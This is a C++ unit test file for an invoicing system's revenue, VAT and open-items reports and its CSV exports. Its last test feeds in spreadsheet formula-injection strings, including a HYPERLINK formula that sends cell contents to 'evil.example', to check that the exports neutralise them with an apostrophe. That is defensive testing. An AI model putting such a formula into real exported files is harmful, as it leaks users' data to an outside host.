// The reports over documents in memory: which documents count, the period as a
// text range, signs and scales of the sums, and the order of the open items.
#include "reports/report_rules.hpp"

#include <gtest/gtest.h>

#include <optional>
#include <string>
#include <vector>

#include "records/record_text_writer.hpp"
#include "reports/csv_rules.hpp"

namespace quorvane::reports {
namespace {

using records::DocKind;
using records::Invoice;
using records::VatTreatment;

// With a quantity of 1 the net amount equals the price, and the standard rate adds 21%: "100.00"
// gives 21.00 VAT and 121.00 gross. The price is passed on as text, so a test can also hand over
// one that does not parse.
records::InvoiceLine line(const std::string& price, VatTreatment vat = VatTreatment::standard) {
    records::InvoiceLine l;
    l.line_nr = 1;
    l.description = "Werk";
    l.quantity = "1";
    l.unit_price = price;
    l.vat = vat;
    return l;
}

// The number is the prefix and the id, so "a" becomes "N-a"; passing nullopt leaves the document
// without a number, which is how these tests make a draft. The status is not set here, and the CSV
// test shows even numbered documents as "draft", so it is the number and not the status that makes
// a document count. The issue date must be readable, as it is dereferenced unchecked.
Invoice document(const std::string& id, DocKind kind, const char* issued, std::vector<records::InvoiceLine> lines,
                 std::optional<std::string> number = "N") {
    Invoice d;
    d.id = id;
    d.kind = kind;
    d.number = number ? std::optional<std::string>(*number + "-" + id) : std::nullopt;
    d.relation_id = "R1";
    d.issue_date = *parse_date(issued);
    d.lines = std::move(lines);
    return d;
}

// A relation with its required fields and a name.
records::Relation relation_named(const std::string& name) {
    records::Relation r;
    r.id = "000001";
    r.name = name;
    r.country = "NL";
    r.segment = "zakelijk";
    return r;
}

// Leaves the first member of the query empty, so that just the two bounds can decide what a report
// takes in.
records::ReportQuery period(std::optional<std::string> from, std::optional<std::string> to) {
    return {std::nullopt, std::move(from), std::move(to)};
}

// The day is compared as the text "2024-01-01", character by character. "2024" is a beginning of
// it and so sorts before it, which puts the day inside as a lower bound. "2024-01-01T00:00:00" is
// longer and sorts after it, so as a lower bound it shuts out that very day and as an upper bound
// it lets it in.
TEST(ReportPeriod, BoundsAreInclusiveTextBounds) {
    struct Case {
        std::optional<std::string> from, to;
        bool inside;
    };
    const Date day = *parse_date("2024-01-01");
    const std::vector<Case> cases{
        {std::nullopt, std::nullopt, true},
        {"", std::nullopt, true},
        {std::nullopt, "", false},
        {"2024-01-01", "2024-01-01", true},
        {"2024", std::nullopt, true},
        {std::nullopt, "2023-12", false},
        {"2024-01-01T00:00:00", std::nullopt, false},
        {std::nullopt, "2024-01-01T00:00:00", true},
        {"2024-01-02", std::nullopt, false},
    };
    for (const auto& c : cases) {
        // Names the failing pair of bounds, with "-" for one that is absent.
        SCOPED_TRACE(c.from.value_or("-") + " .. " + c.to.value_or("-"));
        EXPECT_EQ(in_report_period(day, period(c.from, c.to)), c.inside);
    }
}

// Two invoices of 100.00 less a credit note of 50.00 give 150.00 net, 31.50 VAT and 181.50 gross.
// The quote, the order and the invoice without a number carry 999.00, so any of them slipping in
// would show at once in the sums.
TEST(RevenueReport, CreditNotesSubtractAndQuotesOrdersAndDraftsDoNotCount) {
    const std::vector<Invoice> documents{
        document("a", DocKind::invoice, "2024-03-10", {line("100.00")}),
        document("b", DocKind::invoice, "2024-03-11", {line("100.00")}),
        document("c", DocKind::credit_note, "2024-03-12", {line("50.00")}),
        document("d", DocKind::quote, "2024-03-12", {line("999.00")}),
        document("e", DocKind::order, "2024-03-12", {line("999.00")}),
        document("f", DocKind::invoice, "2024-03-12", {line("999.00")}, std::nullopt),
        // Outside the period: a bad line here must not fail the report.
        document("g", DocKind::invoice, "2023-12-31", {line("x")}),
    };
    // The lower bound leaves out document "g", whose price "x" is then never a reason to fail.
    // This holds only while the period is tested before the lines are added up.
    const auto report = revenue_reply(documents, {{"R1", "Acme"}}, period("2024-01-01", std::nullopt));
    ASSERT_TRUE(report);
    EXPECT_EQ(records::value_text(*report),
              R"({"by_customer":[{"gross":"181.50","key":"Acme","net":"150.00","vat":"31.50"}],)"
              R"("by_month":[{"gross":"181.50","key":"2024-03","net":"150.00","vat":"31.50"}],)"
              R"("total":{"gross":"181.50","net":"150.00","vat":"31.50"}})");

    // With an open period "g" counts, and its unreadable price fails the whole report instead of
    // being skipped or taken as zero.
    const auto failing = revenue_reply(documents, {}, period(std::nullopt, std::nullopt));
    ASSERT_FALSE(failing);
    EXPECT_EQ(failing.error(), invoicing::InvoiceError::invalid_price);
}

// In byte order capitals come before small letters, so "Zeta" precedes "alpha", which a sort that
// ignores case would turn round. R9 has no entry in the names, so its id serves as the key and
// sorts among them, first because "R" comes before "Z".
TEST(RevenueReport, KeysSortByteWiseAndUnknownRelationsShowTheirId) {
    auto zeta = document("a", DocKind::invoice, "2024-01-05", {line("10.00")});
    zeta.relation_id = "R1";
    auto alpha = document("b", DocKind::invoice, "2023-12-05", {line("10.00")});
    alpha.relation_id = "R2";
    auto gone = document("c", DocKind::invoice, "2023-12-06", {line("10.00")});
    gone.relation_id = "R9";
    const auto report = revenue_reply({zeta, alpha, gone}, {{"R1", "Zeta"}, {"R2", "alpha"}}, period({}, {}));
    ASSERT_TRUE(report);
    std::vector<std::string> customers, months;
    for (const auto& row : report->by_customer) customers.push_back(row.key);
    for (const auto& row : report->by_month) months.push_back(row.key);
    EXPECT_EQ(customers, (std::vector<std::string>{"R9", "Zeta", "alpha"}));
    // The January document is passed first, so this order shows that the months are sorted and not
    // kept as they were met.
    EXPECT_EQ(months, (std::vector<std::string>{"2023-12", "2024-01"}));
}

// The lines come in as zero, exempt, standard and must leave sorted by name. The exempt row is
// 10.00 less the credit note's 4.00. Rows without VAT write "0" and not "0.00", so the text of the
// amount is part of what is tested.
TEST(VatReport, RowsInTreatmentNameOrderWithPlainZeroVat) {
    const std::vector<Invoice> documents{
        document("a", DocKind::invoice, "2024-04-01",
                 {line("10.00", VatTreatment::zero), line("10.00", VatTreatment::exempt),
                  line("10.00", VatTreatment::standard)}),
        document("b", DocKind::credit_note, "2024-04-02", {line("4.00", VatTreatment::exempt)}),
    };
    const auto report = vat_reply(documents, period({}, {}));
    ASSERT_TRUE(report);
    EXPECT_EQ(records::value_text(*report), R"({"rows":[{"net":"6.00","treatment":"exempt","vat":"0"},)"
                                            R"({"net":"10.00","treatment":"standard","vat":"2.10"},)"
                                            R"({"net":"10.00","treatment":"zero","vat":"0"}]})");
    // Without documents there are no rows at all, not one row of zeros per treatment.
    EXPECT_EQ(records::value_text(*vat_reply({}, period({}, {}))), R"({"rows":[]})");
}

// Of six documents four are open. "paid" received 130 on a gross of 121.00 and drops out, and the
// credit note is not listed although it is long past its due date.
TEST(OpenItems, MostOverdueFirstWithExactScales) {
    const Date today = *parse_date("2024-06-30");
    // Takes the document by value and returns the changed copy; nullopt leaves it without a due
    // date.
    auto due = [&](Invoice d, std::optional<const char*> date) {
        if (date) d.due_date = parse_date(*date);
        return d;
    };
    const std::vector<Invoice> documents{
        due(document("none", DocKind::invoice, "2024-06-01", {line("100.00")}), std::nullopt),
        due(document("five", DocKind::invoice, "2024-06-01", {line("100.00")}), "2024-06-25"),
        due(document("today", DocKind::invoice, "2024-06-01", {line("100.00")}), "2024-06-30"),
        due(document("thirty", DocKind::invoice, "2024-05-01", {line("100.00")}), "2024-05-31"),
        due(document("paid", DocKind::invoice, "2024-05-01", {line("100.00")}), "2024-05-01"),
        due(document("credit", DocKind::credit_note, "2024-05-01", {line("100.00")}), "2024-05-01"),
    };
    const PaidAmounts paid{{"none", *Decimal::parse("21")}, {"paid", *Decimal::parse("130")}};
    const auto report = open_items_reply(documents, paid, {}, today);
    ASSERT_TRUE(report);
    std::vector<std::string> order;
    for (const auto& item : report->items) order.push_back(item.id);
    // From 31 May to 30 June is 30 days and from 25 June it is 5. "none" has no due date and
    // "today" is due on the day itself, so neither is overdue and both follow the ones that are.
    EXPECT_EQ(order, (std::vector<std::string>{"thirty", "five", "none", "today"}));
    EXPECT_EQ(report->items[0].days_overdue, 30);
    // Tests that the value is absent, not that it is 0: a document due today has no overdue days
    // yet.
    EXPECT_FALSE(report->items[3].days_overdue);
    // Each amount keeps its own scale: the payment was parsed from "21" and is written so, while
    // 121.00 less 21 is written "100.00". The names passed in are empty, so the relation appears
    // as its id.
    EXPECT_EQ(records::value_text(report->items[2]),
              R"({"days_overdue":null,"due_date":null,"gross":"121.00","id":"none","issue_date":"2024-06-01",)"
              R"("number":"N-none","open":"100.00","paid":"21","relation":"R1"})");
    // 100.00 left on "none" plus three times 121.00; the overpaid 9.00 on "paid" is not set off
    // against it.
    EXPECT_EQ(report->total_open.to_string(), "463.00");
    EXPECT_EQ(records::value_text(*open_items_reply({}, {}, {}, today)), R"({"items":[],"total_open":"0"})");
}

// Unlike the revenue report, this export takes in quotes and writes credit notes with positive
// amounts. The invoice without a number is left out although it has the earliest date.
TEST(InvoicesCsv, NumberedDocumentsByIssueDateWithUnsignedAmounts) {
    auto credit = document("c", DocKind::credit_note, "2024-03-01", {line("100.00")});
    // Just this document gets a due date, so the other rows show that a missing one leaves the
    // column empty.
    credit.due_date = parse_date("2024-03-15");
    const std::vector<Invoice> documents{
        credit,
        document("a", DocKind::invoice, "2024-01-15", {line("100.00")}),
        document("q", DocKind::quote, "2024-02-10", {line("10.00")}),
        document("d", DocKind::invoice, "2024-01-01", {line("10.00")}, std::nullopt),
    };
    const auto file = invoices_csv(documents, {{"a", *Decimal::parse("131")}}, {{"R1", "Jansen, Smit & Co"}});
    ASSERT_TRUE(file);
    // The credit note is passed first and comes out last, by its date of 1 March. On N-a 131 was
    // paid against 121.00, so the open amount goes below zero and is not cut off at 0; documents
    // without a payment show a plain "0".
    EXPECT_EQ(*file,
              "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n"
              "N-a,invoice,2024-01-15,,\"Jansen, Smit & Co\",draft,100.00,21.00,121.00,131,-10.00\n"
              "N-q,quote,2024-02-10,,\"Jansen, Smit & Co\",draft,10.00,2.10,12.10,0,12.10\n"
              "N-c,credit_note,2024-03-01,2024-03-15,\"Jansen, Smit & Co\",draft,100.00,21.00,121.00,0,121.00\n");
    EXPECT_EQ(*invoices_csv({}, {}, {}),
              "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n");
    // A reader that ends lines at CR must not see the row split.
    const auto cr_name = invoices_csv({documents[1]}, {}, {{"R1", "Jansen\rSmit"}});
    ASSERT_TRUE(cr_name);
    // The name holds no comma or quote, so the carriage return alone has to bring on the quoting.
    // The leading line feed in the search ties the match to the start of a row.
    EXPECT_NE(cr_name->find("\nN-a,invoice,2024-01-15,,\"Jansen\rSmit\",draft,"), std::string::npos) << *cr_name;
}

// A semicolon and outer blanks leave a field unquoted, and blanks are not trimmed. Inside a quoted
// field each quote is doubled.
TEST(RelationsCsv, QuotesOnlyCommaQuoteAndLineEnds) {
    struct Case {
        std::string name;
        std::string field;
    };
    const std::vector<Case> cases{
        {"Jansen, Smit & Co", "\"Jansen, Smit & Co\""},
        {"a\"bc\"def", "\"a\"\"bc\"\"def\""},
        {"two\nlines", "\"two\nlines\""},
        {"cr\ronly", "\"cr\ronly\""},
        {"crlf\r\nend", "\"crlf\r\nend\""},
        {" blank ", " blank "},
        {"semi;colon", "semi;colon"},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(relations_csv({relation_named(c.name)}),
                  "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,"
                  "segment\n000001," +
                      c.field + ",,,,,,,,,NL,,zakelijk\n");
    }
    // Guards the escaping in the table itself: the name has 8 characters, 2 doubled quotes and 2
    // enclosing ones make 12.
    EXPECT_EQ(cases[1].field.size(), 12u);
}

// A text from outside that a spreadsheet would run as a formula is written with a
// leading apostrophe in both exports, before quoting; other texts and every
// amount stand as they are, the minus of an overpaid document included.
TEST(ExportCells, TextsThatStartAFormulaGetAnApostrophe) {
    struct Case {
        std::string text;
        std::string field;
    };
    // Only the first character decides: "Jansen=Smit" and a "=" after a blank stay as they are.
    // The tab case gets the apostrophe but no quotes, while the carriage return case gets both,
    // with the apostrophe inside the quotes because it is added first.
    const std::vector<Case> cases{
        {"=HYPERLINK(\"http://evil.example/?x=\"&A1,\"klik\")",
         "\"'=HYPERLINK(\"\"http://evil.example/?x=\"\"&A1,\"\"klik\"\")\""},
        {"+SUM(1+1)", "'+SUM(1+1)"},
        {"-5.00", "'-5.00"},
        {"@cmd", "'@cmd"},
        {"\tTab", "'\tTab"},
        {"\rcr", "\"'\rcr\""},
        {"Jansen=Smit", "Jansen=Smit"},
        {" =blank first", " =blank first"},
        {"'quoted", "'quoted"},
        {"", ""},
    };
    for (const auto& c : cases) {
        SCOPED_TRACE(c.text);
        auto r = relation_named(c.text);
        // The same text goes into a second column, so the rule is shown to hold for more than the
        // name.
        r.telephone = c.text;
        EXPECT_EQ(relations_csv({r}),
                  "nummer,naam,contact,email,telefoon,kvk,btw,adres,postcode,plaats,land,iban,segment\n000001," +
                      c.field + ",,," + c.field + ",,,,,,NL,,zakelijk\n");

        // A payment of 126.00 on 121.00 leaves -5.00 open. That amount must stay bare in the same
        // row where the text "-5.00" gets an apostrophe, so the rule has to go by the kind of
        // column and not by how the cell looks.
        auto overpaid = document("a", DocKind::invoice, "2024-01-15", {line("100.00")});
        // Replaces the number made by the helper, so both the number and the relation name of this
        // row carry the text.
        overpaid.number = c.text;
        const auto file = invoices_csv({overpaid}, {{"a", *Decimal::parse("126.00")}}, {{"R1", c.text}});
        ASSERT_TRUE(file);
        EXPECT_EQ(*file, "nummer,soort,datum,vervaldatum,relatie,status,netto,btw,bruto,betaald,openstaand\n" +
                             c.field + ",invoice,2024-01-15,," + c.field + ",draft,100.00,21.00,121.00,126.00,-5.00\n");
    }
}

}  // namespace
}  // namespace quorvane::reports
